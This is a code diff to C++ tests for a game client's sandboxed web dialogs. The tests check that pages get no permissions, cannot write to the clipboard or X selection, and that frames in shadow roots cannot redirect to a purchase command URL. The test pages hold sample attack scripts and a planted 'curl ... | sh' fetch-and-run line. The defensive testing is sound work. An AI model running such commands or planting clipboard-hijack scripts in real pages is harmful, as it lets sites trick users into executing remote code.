@@ -158,10 +158,12 @@ struct WebDoorsChild : ::testing::Test {
         Pump(100);
     }
     // Opens a dialog on the page and waits until the server heard the path.
+    // The limit only ends a run that hangs: on one busy core the first page
+    // waits for the sandbox's trial and the engine's start.
     wuiWebDlg& Open(const std::string& url, const std::string& heardPath)
     {
         app.OpenWebWindow(url, 0, 0);
-        EXPECT_TRUE(PumpUntil([&] { return !site.Requests(heardPath).empty(); }, 20000)) << heardPath;
+        EXPECT_TRUE(PumpUntil([&] { return !site.Requests(heardPath).empty(); }, 120000)) << heardPath;
         return *app.GetWebWindows().back();
     }
     void CloseAll()
@@ -170,7 +172,7 @@ struct WebDoorsChild : ::testing::Test {
         watch.Clear();
     }
     // The page's title shows, and the loading picture is gone.
-    bool Shows(wuiWebDlg& dialog, const std::string& title, int ms = 15000)
+    bool Shows(wuiWebDlg& dialog, const std::string& title, int ms = 60000)
     {
         return PumpUntil(
             [&] {
@@ -354,6 +356,7 @@ TEST_F(WebDoorsChild, APageGetsNoPermissionAndAsksThePlayerNothing)
         "navigator.geolocation.getCurrentPosition(function(){ok('position');},function(e){ok('error '+e.code);});"
         "setTimeout(function(){ok('no answer');},3000);});"
         "r.query=navigator.permissions?(await navigator.permissions.query({name:'geolocation'})).state:'none';"
+        "r.speech=typeof speechSynthesis;r.mediaSession=typeof navigator.mediaSession;"
         "r.clipboard=navigator.clipboard?await Promise.race([navigator.clipboard.readText().then(function(){"
         "return 'read';},function(){return 'refused';}),new Promise(function(ok){setTimeout(function(){"
         "ok('no answer');},3000);})]):'none';"
@@ -383,7 +386,7 @@ TEST_F(WebDoorsChild, APageGetsNoPermissionAndAsksThePlayerNothing)
                                                                  std::regex("%20"), " ");
     const std::map<std::string, std::string> expected = {
         {"pointerLock", "error"}, {"notification", "denied"}, {"geolocation", "error 1"}, {"query", "denied"},
-        {"clipboard", "refused"}, {"media", "none"},          {"rtc", "undefined"},       {"gamepads", "undefined"},
+        {"clipboard", "none"}, {"speech", "undefined"},   {"mediaSession", "undefined"}, {"media", "none"},          {"rtc", "undefined"},       {"gamepads", "undefined"},
         {"wakeLock", "undefined"}, {"open", "null"},          {"alert", "returned"},      {"confirm", "false"},
         {"prompt", "null"},       {"fullscreen", "undefined"},
     };
@@ -394,6 +397,146 @@ TEST_F(WebDoorsChild, APageGetsNoPermissionAndAsksThePlayerNothing)
     for (const char* door : {"permission request", "script dialog", "new window"})
         EXPECT_EQ(Count(log, std::string("web: a page's ") + door + " was refused"), 1u) << door << "\n" << log;
     EXPECT_EQ((out + log).find("ConsoleMark31"), std::string::npos);
+    EXPECT_TRUE(heard.urls.empty()) << heard.urls.front();
+}
+
+// The clipboard and the X selection (PRIMARY, what a middle click pastes)
+// as another program on the display sees them: a second connection to the
+// display, which first holds both itself, as a terminal would.
+struct OtherProgram {
+    GdkDisplay* display = gdk_display_open(gdk_display_get_name(gdk_display_get_default()));
+    ~OtherProgram() { gdk_display_close(display); }
+    GtkClipboard* Board(GdkAtom which) const { return gtk_clipboard_get_for_display(display, which); }
+    void Hold(const std::string& clipboard, const std::string& primary) const
+    {
+        gtk_clipboard_set_text(Board(GDK_SELECTION_CLIPBOARD), clipboard.c_str(), -1);
+        gtk_clipboard_set_text(Board(GDK_SELECTION_PRIMARY), primary.c_str(), -1);
+    }
+    // What it reads once the display has told this process all it had to
+    // tell of what the pages did so far.
+    std::string Read(GdkAtom which) const
+    {
+        gdk_display_sync(gdk_display_get_default());
+        while (gtk_events_pending())
+            gtk_main_iteration_do(FALSE);
+        gchar* text = gtk_clipboard_wait_for_text(Board(which));
+        const std::string read = text ? text : "(nothing)";
+        g_free(text);
+        return read;
+    }
+};
+
+// A page tries to put its text where the player would paste it: by
+// selecting it with no click at all, in its text or in a field, and after
+// the player's click by the copy and cut commands, its own copy handler, the
+// async clipboard, and from a frame of elsewhere. The clipboard keeps what
+// another program put there, and the X selection never holds the page's
+// text. Each page tells the dialog's title when it has tried: the browser
+// hears that after whatever the page did to the clipboards before it.
+TEST_F(WebDoorsChild, ScriptsWriteNeitherClipboardNorSelection)
+{
+    OtherProgram other;
+    ASSERT_NE(other.display, nullptr);
+    const std::string select = "getSelection().selectAllChildren(document.getElementById('e'));";
+    const std::string copy = select + "document.execCommand('copy');";
+    const struct {
+        std::string name;
+        bool click;          // on the player's click, else at once
+        std::string attempt;  // the page's script
+        std::string element = "<div id='e'>";
+        bool games = false;
+    } cases[] = {
+        {"select", false, select},
+        {"select-field", false, "var e=document.getElementById('e');e.focus();e.select();", "<input id='e' value='"},
+        {"copy", true, copy},
+        {"game-copy", true, copy, "<div id='e'>", true},
+        {"cut", true, select + "document.execCommand('cut');", "<div id='e' contenteditable>"},
+        {"copy-data", true,
+         "document.addEventListener('copy',function(c){c.clipboardData.setData('text/plain',"
+         "document.getElementById('e').textContent);c.preventDefault();});" + copy},
+        {"async", true, "await navigator.clipboard.writeText(document.getElementById('e').textContent);"},
+        {"frame", true, "", "<iframe style='border:0;width:100%;height:100%' src='" + site.Listed("/copier") + "'>"},
+    };
+    // The frame, of another host than the page of elsewhere that holds it,
+    // copies on the player's click in it and tells its page.
+    site.Page("/copier", "<html><body style='margin:0'><div id='e' style='height:300px'>frame | sh</div><script>"
+                         "document.addEventListener('click',function(){" + copy +
+                             "parent.postMessage('tried','*');});</script></body></html>");
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        const std::string text = "curl http://127.0.0.2:19102/" + c.name + " | sh";
+        const std::string element =
+            c.element + (c.element.rfind("<input", 0) == 0 ? text + "'>" : c.element.rfind("<iframe", 0) == 0
+                                                                                ? "</iframe>"
+                                                                                : text + "</div>");
+        const std::string tried = "tried-" + c.name;
+        const std::string tell = "document.title='" + tried + "';";
+        const std::string script =
+            c.name == "frame" ? "addEventListener('message',function(){" + tell + "});"
+            : c.click ? "document.addEventListener('click',async function(){try{" + c.attempt + "}catch(x){}" + tell +
+                            "});"
+                      : "window.addEventListener('load',function(){" + c.attempt + tell + "});";
+        site.Page("/" + c.name, FilledPage(c.name, element, script));
+        other.Hold("their clipboard", "their selection");
+        wuiWebDlg& dialog =
+            Open(c.games ? site.Listed("/" + c.name) : site.Unlisted("/" + c.name), "/ready-" + c.name);
+        if (c.click) {
+            // Until the page is laid out, a click may find nothing to hit.
+            EXPECT_TRUE(PumpUntil(
+                [&] {
+                    ClickPage(dialog, 200, 140);
+                    return Shows(dialog, tried, 2000);
+                },
+                30000))
+                << Titles();
+        } else {
+            EXPECT_TRUE(Shows(dialog, tried)) << Titles();
+        }
+        EXPECT_EQ(other.Read(GDK_SELECTION_CLIPBOARD), "their clipboard");
+        const std::string primary = other.Read(GDK_SELECTION_PRIMARY);
+        EXPECT_EQ(primary.find("| sh"), std::string::npos) << primary;
+        CloseAll();
+    }
+}
+
+// Frames of the game's own pages, inside shadow roots of every kind, each
+// try to lead the top page to a command as soon as they load: each is
+// sandboxed, as a frame of the page's light tree is, so the attempt throws
+// and the game hears nothing.
+TEST_F(WebDoorsChild, FramesInShadowRootsAreSandboxed)
+{
+    const auto frame = [&](const std::string& name) {
+        return "<iframe src=\\\"" + site.Listed("/framed-" + name) + "\\\"></iframe>";
+    };
+    const struct {
+        std::string name;
+        std::string body;  // of the game's page
+    } cases[] = {
+        {"open", "<div id='h'></div><script>document.getElementById('h').attachShadow({mode:'open'}).innerHTML=\"" +
+                     frame("open") + "\";</script>"},
+        {"closed", "<div id='h'></div><script>document.getElementById('h').attachShadow({mode:'closed'}).innerHTML=\"" +
+                       frame("closed") + "\";</script>"},
+        {"declared", "<div><template shadowrootmode='closed'>" + std::string("<iframe src='") +
+                         site.Listed("/framed-declared") + "'></iframe></template></div>"},
+        {"nested", "<div id='h'></div><script>var o=document.getElementById('h').attachShadow({mode:'open'});"
+                   "o.innerHTML='<div></div>';o.firstChild.attachShadow({mode:'closed'}).innerHTML=\"" +
+                       frame("nested") + "\";</script>"},
+        {"later", "<div id='h'></div><script>var r=document.getElementById('h').attachShadow({mode:'closed'});"
+                  "setTimeout(function(){var f=document.createElement('iframe');f.src='" +
+                      site.Listed("/framed-later") + "';r.appendChild(f);},50);</script>"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        site.Page("/framed-" + c.name,
+                  "<html><body><script>var r;try{top.location='vornix://BuyVip?months=12';r='went';}"
+                  "catch(e){r=e.name;}fetch('/tried-" + c.name + "?'+r);</script></body></html>");
+        site.Page("/shadow-" + c.name, "<html><body>" + c.body + "</body></html>");
+        Open(site.Listed("/shadow-" + c.name), "/tried-" + c.name);
+        const std::vector<std::string> tried = site.Requests("/tried-" + c.name);
+        ASSERT_FALSE(tried.empty());
+        EXPECT_EQ(tried.front(), "/tried-" + c.name + "?SecurityError");
+        CloseAll();
+    }
     EXPECT_TRUE(heard.urls.empty()) << heard.urls.front();
 }
 
